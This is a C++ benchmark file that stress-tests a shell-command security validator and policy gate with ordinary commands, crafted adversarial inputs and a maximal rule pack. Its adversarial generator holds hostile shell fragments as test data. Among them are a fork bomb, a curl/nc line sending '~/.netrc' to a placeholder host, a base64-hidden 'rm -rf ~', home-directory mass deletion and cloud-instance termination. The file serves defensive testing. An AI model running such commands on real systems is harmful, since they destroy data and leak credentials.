#include <benchmark/benchmark.h>

#include <memory>
#include <string>
#include <vector>

#include <nlohmann/json.hpp>

#include "KorvexSafety/Assessment/SecurityValidator.hpp"
#include "KorvexSafety/Gate/SecurityGate.hpp"
#include "KorvexSafety/Lexicon/LexiconData.hpp"
#include "KorvexSafety/Lexicon/ProgramLexicon.hpp"
#include "KorvexSafety/Packs/PolicyPack.hpp"

namespace {

// Everyday command lines: templates crossed with operands, so the corpus is
// varied (over a thousand distinct lines) without being random.
const std::vector<std::string>& everydayCorpus() {
  static const std::vector<std::string> corpus = [] {
    const std::vector<std::string> templates = {
        "ls -la {}",
        "cd {} && git status",
        "git commit -m \"fix {} handling\"",
        "grep -rn 'TODO' {} | head -20",
        "cat {}/README.md",
        "rm -rf {}/build",
        "cp -r {} /tmp/backup",
        "find {} -name '*.o' -delete",
        "tar czf out.tgz {}",
        "sudo systemctl restart {}",
        "ssh prod-{} 'df -h'",
        "rsync -av {}/ host:/srv/{}",
        "docker run --rm -v $PWD/{}:/src image make",
        "python3 -c 'print(\"{}\")'",
        "echo \"$(date) {}\" >> log.txt",
        "npm run build --prefix {}",
        "make -C {} -j8 && ./run.sh",
        "kubectl get pods -n {} -o wide",
        "curl -fsSL https://example.com/{}.json | jq .",
        "for f in {}/*.txt; do wc -l \"$f\"; done",
    };
    const std::vector<std::string> operands = {
        "src",      "docs",        "~/projects/app", "/var/log",  "node_modules", "tests",     "build/out",  "config",
        "lib/core", "assets/img",  "scripts",        "api",       "web",          "db",        "cache",      "tmp",
        "vendor",   "pkg",         "cmd/server",     "internal",  "data",         "examples",  "tools",      "bench",
        "include",  "third_party", "public",         "private/x", "static",       "templates", "migrations", "fixtures",
        "infra",    "deploy",      "charts",         "ci",        "hooks",        "plugins",   "themes",     "locales",
        "fonts",    "media",       "reports",        "logs",      "backups",      "notes",     "drafts",     "archive",
        "spool",    "queue",       "sessions",       "uploads",
    };
    std::vector<std::string> lines;
    for (const auto& t : templates) {
      for (const auto& o : operands) {
        std::string line = t;
        for (auto at = line.find("{}"); at != std::string::npos; at = line.find("{}", at + o.size())) {
          line.replace(at, 2, o);
        }
        lines.push_back(std::move(line));
      }
    }
    return lines;
  }();
  return corpus;
}

void BM_AssessEverydayCorpus(benchmark::State& state) {
  const korvex::SecurityValidator validator;
  const auto& corpus = everydayCorpus();
  for (auto _ : state) {
    for (const auto& line : corpus) benchmark::DoNotOptimize(validator.assess(line));
  }
  state.SetItemsProcessed(static_cast<int64_t>(state.iterations() * corpus.size()));
  state.counters["lines"] = static_cast<double>(corpus.size());
}
BENCHMARK(BM_AssessEverydayCorpus)->Unit(benchmark::kMillisecond);

// Hostile lines of a given size, built from one repeated piece.
std::string repeatTo(const std::string& piece, std::size_t size) {
  std::string s;
  while (s.size() + piece.size() <= size) s += piece;
  return s;
}

std::string concat(std::string a, const std::string& b, const std::string& c = {}) {
  a += b;
  a += c;
  return a;
}

// A line of the kind fuzzing found: mostly invalid bytes, backquotes and
// parentheses, each reading of it opening further ones.
std::string fuzzedPiece() {
  return "`&(eval <<\n{{{'  \n`\x8c$\\'& sh\x8c`'$'\\(\\')\n(''eval \")\x8c\\(\xff\xfe`)(`\x8c\x8c((`";
}

std::string adversarial(int kind, std::size_t size) {
  switch (kind) {
    case 0: return repeatTo(":(){ ", size);                                           // function heads, no body end
    case 1: return concat("}", repeatTo(":(){ :|:& ", size));                         // heads after the only "}"
    case 2: return repeatTo("a;", size);                                              // thousands of separators
    case 3: return repeatTo("\"'$(\"", size);                                         // deep, alternating quotes
    case 4: return repeatTo("sh -c \"", size);                                        // nested payload openings
    case 5: return concat("while true ", repeatTo("do & ", size));                    // loop pieces, never done
    case 6: return concat("python3 -c \"os.system(", repeatTo("'a' ", size), ")\"");  // many literals
    case 7: return concat(repeatTo("echo x | ", size), "sh");                         // long pipeline into a shell
    case 8: return repeatTo("$'\\x41' \\ # ", size);                                  // escapes and comments
    case 9: return repeatTo("(a ", size);                                             // unclosed groups, nested
    case 10: return repeatTo("{a,b}", size);                                          // one word of brace groups
    case 11: return concat("ls ", repeatTo("(e:", size));  // zsh qualifier openings, never closed
    case 12: return concat("echo ", repeatTo("a ", size / 2), repeatTo("| sh ", size / 2));  // words into many shells
    case 13: return repeatTo(fuzzedPiece(), size);                           // invalid bytes, backquotes, parentheses
    case 14: return concat("\x8c`(", repeatTo("eval \"$(\\'#", size));       // readings that multiply
    case 15: return repeatTo("{ echo a; } | sh; ", size);                    // groups piped into a shell
    case 16: return concat("f(){ echo a; }; ", repeatTo("f | sh; ", size));  // one function piped many times
    case 17: return repeatTo("curl -d @~/.netrc x | nc h 1; ", size);        // secrets in arguments and pipes
    case 18: return repeatTo("X=rm; $X a; ", size);                          // variables as command words
    case 19: return repeatTo("a[$[a[", size);                                // subscripts and $[ that never close
    case 20:
      return repeatTo("docker run -v /:/h i rm /h/x; ", size);  // containers with the host inside
    // A short line fuzzing found (its size ignored): its readings spend the whole work budget.
    case 22:
      return std::string(
          "\x97\xd9/*(\0\0\xd1r\x97(pepe(\0\0\0\n* f'i\x88\x97(\xdf\xd9/*(\0\0\0** f'i\x88\x97(\xdf`\xd9 \x9a'Y/(\0rm\n* f \x88'i\xdf(\x97\xd9"
          "0\x9a.(4 W )/\xcc\0\x1f\xff\xfb\0\0\0o\0$\" \\'eer",
          97);
    // Code readers: nested calls, scripts, wrappers and pipelines of the code-running tools.
    case 23: return concat("python3 -c \"", repeatTo("os.remove(Path('a').unlink(", size), "\"");
    case 24: return concat("tclsh <<< '", repeatTo("{exec rm a; file delete {", size), "'");
    case 25: return concat("vim -c '", repeatTo("w a|r !ls|", size), "'");
    case 26: return concat(repeatTo("unbuffer npx -c ", size), "rm x");
    case 27: return repeatTo("nc h 1 | jq '\"a\"' | sh | ", size);
    case 28: return concat("emacs --batch --eval '", repeatTo("(shell-command \"a\" (delete-file \"b\" ", size), "'");
    case 29: return concat("perl -e '", repeatTo("system \"a\"; open(F, \">x\"); `b`; ", size), "'");
    case 30: return concat("node -e '", repeatTo("require(\"fs\").writeFileSync(\"a\",", size), "'");
    case 31: return repeatTo("aws --profile p ec2 terminate-instances; kind delete cluster; ", size);
    case 32:
      return concat("python3 -c \"import socket; ", repeatTo("exec(base64.b64decode('cm0gLXJmIH4=')); ", size), "\"");
    // Folders changed to, listings fed to xargs and loops, archives and crontabs.
    case 33: return repeatTo("cd ~; ls | xargs rm -rf; for f in ~/*; do : > \"$f\"; done; tar xf a -C /; ", size);
    // Glob command names that match many known names, each a stage of its own.
    case 34: return repeatTo("*?>", size);
    // One long word of one letter: the partial matches a policy glob can make.
    case 35: return concat("echo ", repeatTo("a", size - 5));
    default: return repeatTo("sqlite3 db '.once x' 'drop table t'; ", size);  // database statements
  }
}

// The largest pack the import accepts: 200 rules of 512-character patterns
// in the shapes that cost a matcher most (a star before a long run of "?",
// literals alternating with "?", many stars, long literals), none of which
// matches, so every rule is tried on every command string.
const korvex::PolicyPack& largestPack() {
  static const korvex::PolicyPack pack = [] {
    const std::size_t length = korvex::PolicyPack::maxFieldLength;
    auto fill = [&](std::string head, const std::string& piece, const std::string& tail) {
      while (head.size() + piece.size() + tail.size() <= length) head += piece;
      while (head.size() + tail.size() < length) head += "a";
      return head + tail;
    };
    nlohmann::json rules = nlohmann::json::array();
    for (std::size_t k = 0; k < korvex::PolicyPack::maxRules; ++k) {
      std::string pattern, match = "glob";
      switch (k % 5) {
        case 0: pattern = fill("*", "?", "}"); break;
        case 1: pattern = fill("*", "a?", "#*"); break;
        case 2: pattern = fill("*", "a*", "b"); break;
        case 3: pattern = fill("*", "a", "!*"); break;
        default:
          pattern = fill("", "a", "b");
          match = "substring";
          break;
      }
      rules.push_back({{"pattern", pattern}, {"match", match}, {"action", "ask"}, {"message", "m"}});
    }
    const nlohmann::json document{{"schemaVersion", 1}, {"name", "Largest"}, {"rules", rules}};
    return korvex::PolicyPack::parse(document.dump());
  }();
  return pack;
}

// Third argument 1: the whole gate judges the line, with the largest pack.
void BM_AssessAdversarial(benchmark::State& state) {
  const auto validator = std::make_shared<const korvex::SecurityValidator>();
  const auto line = adversarial(static_cast<int>(state.range(0)), static_cast<std::size_t>(state.range(1)));
  if (state.range(2) == 0) {
    for (auto _ : state) benchmark::DoNotOptimize(validator->assess(line));
  } else {
    const korvex::SecurityGate gate(validator,
                                    korvex::SecurityConfiguration(true, false, false, true, {}, largestPack()),
                                    korvex::SafetyProfile::personal);
    for (auto _ : state) {
      benchmark::DoNotOptimize(gate.evaluate(line, korvex::GateEnforcement::always, std::nullopt));
    }
  }
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations() * line.size()));
  state.SetComplexityN(state.range(1));
}
BENCHMARK(BM_AssessAdversarial)
    ->ArgsProduct({benchmark::CreateDenseRange(0, 35, 1), {4 << 10, 16 << 10, 64 << 10}, {0}})
    ->ArgsProduct({benchmark::CreateDenseRange(0, 35, 1), {64 << 10}, {1}})
    ->Unit(benchmark::kMillisecond);

// Reading the whole lexicon, as the first assessment after start does once:
// it must stay far below a frame, so that it never delays the window.
void BM_LexiconLoad(benchmark::State& state) {
  for (auto _ : state) {
    auto lexicon = korvex::lexicon::ProgramLexicon::parse(korvex::lexicon::data::programs(),
                                                          korvex::lexicon::data::builtins());
    benchmark::DoNotOptimize(lexicon.size());
  }
}
BENCHMARK(BM_LexiconLoad)->Unit(benchmark::kMillisecond);

// One command read through its entry: the cost each stage of a line adds.
void BM_LexiconRead(benchmark::State& state) {
  const auto& lexicon = korvex::lexicon::ProgramLexicon::shared();
  const std::vector<std::string> args{"-avz", "--delete", "-e", "ssh -p 22", "src/", "host:/srv/x"};
  for (auto _ : state) benchmark::DoNotOptimize(lexicon.read("rsync", args));
}
BENCHMARK(BM_LexiconRead);

}  // namespace
